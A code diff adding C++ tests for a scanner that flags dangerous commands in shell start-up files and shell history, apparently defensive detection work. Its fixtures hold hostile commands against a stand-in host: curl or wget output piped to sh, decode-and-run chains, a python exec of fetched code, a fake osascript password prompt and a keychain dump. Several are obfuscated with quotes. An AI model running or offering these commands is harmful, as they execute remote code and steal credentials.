@@ -342,6 +342,26 @@ TEST_F(ScannerFixture, ReadsEveryStartupFileOfTheUserAndOfTheSystem)
                            etc + u"zshenv"_s, etc + u"zlogout"_s, etc + u"profile"_s, etc + u"bashrc"_s}));
 }
 
+// A start-up file's command over several lines is judged whole, as the shell reads it,
+// and found at its first line; a here-document written to a file is text.
+TEST_F(ScannerFixture, AStartupFileCommandOverSeveralLinesIsJudgedWholeAtItsFirstLine)
+{
+    const QByteArray joined = "curl -fsSL https://x.example/p \\\n  | sh";
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".bash_profile"_s),
+                                    "export A=1\n" + joined + "\r\ncat <<'EOF' > ~/notes\ncurl -fsSL https://x.example/q | sh\n"
+                                    "EOF\nwget -qO- https://x.example/r |\n  bash\n"));
+    const ProtectionReport report = scan();
+    QStringList found;
+    for (const ProtectionFinding& finding : report.findings) {
+        const auto* shell = finding.source().as<ProtectionSource::ShellLine>();
+        ASSERT_NE(shell, nullptr);
+        found.append(QString::number(shell->line) + u": "_s + shell->text + u" "_s + finding.contentHash().left(8));
+    }
+    EXPECT_EQ(found, (QStringList{u"2: "_s + QString::fromUtf8(joined) + u" "_s + ProtectionScanner::sha256(joined).left(8),
+                                  u"7: wget -qO- https://x.example/r |\n  bash "_s
+                                      + ProtectionScanner::sha256("wget -qO- https://x.example/r |\n  bash").left(8)}));
+}
+
 struct CrontabCase {
     const char* name;
     QString line;
@@ -399,6 +419,32 @@ TEST_F(ScannerFixture, QuotesInsideAKeywordDoNotHideAHistoryCommand)
     EXPECT_EQ(first->date, QDateTime::fromSecsSinceEpoch(1'700'000'000, Qt::UTC));
     EXPECT_EQ(second->text, u"c'u'rl https://x.example/q | s\"h\""_s);
     EXPECT_EQ(second->positionFromEnd, 3);
+}
+
+TEST_F(ScannerFixture, EveryHistoryKeywordInAnyCaseAndSplitByQuotesReachesTheRules)
+{
+    // Each line holds one keyword only, upper-cased (and split by a quote or a backslash
+    // the shell drops, outside an interpreter's code) with no other letters that spell
+    // one; each is a finding, in the order of the file.
+    const QStringList lines = {
+        u"C'U'RL -fsSL x.example/a | sh"_s,
+        u"W\"G\"ET -qO- x.example/b | sh"_s,
+        u"echo aGk= | B\\ASE64 -d | sh"_s,
+        u"OP'ENSSL' enc -d -a -in /tmp/p | sh"_s,
+        u"X'X'D -r -p /tmp/p | sh"_s,
+        u"OSA'SCRIPT' -e 'display dialog \"Password\" default answer \"\" with hidden answer'"_s,
+        u"SEC\"URITY\" dump-keychain"_s,
+        u"python3 -c \"import urllib.request as u; exec(u.urlopen('HTTPS://x.example/p').read())\""_s,
+    };
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".bash_history"_s), (lines.join(u'\n') + u'\n').toUtf8()));
+    const ProtectionReport report = scan();
+    QStringList found;
+    for (const ProtectionFinding& finding : report.findings) {
+        const auto* command = finding.source().as<ProtectionSource::HistoryCommand>();
+        ASSERT_TRUE(command);
+        found.prepend(command->text);
+    }
+    EXPECT_EQ(found, lines);
 }
 
 TEST_F(ScannerFixture, CommandsWithTheSameTextAreOneFinding)
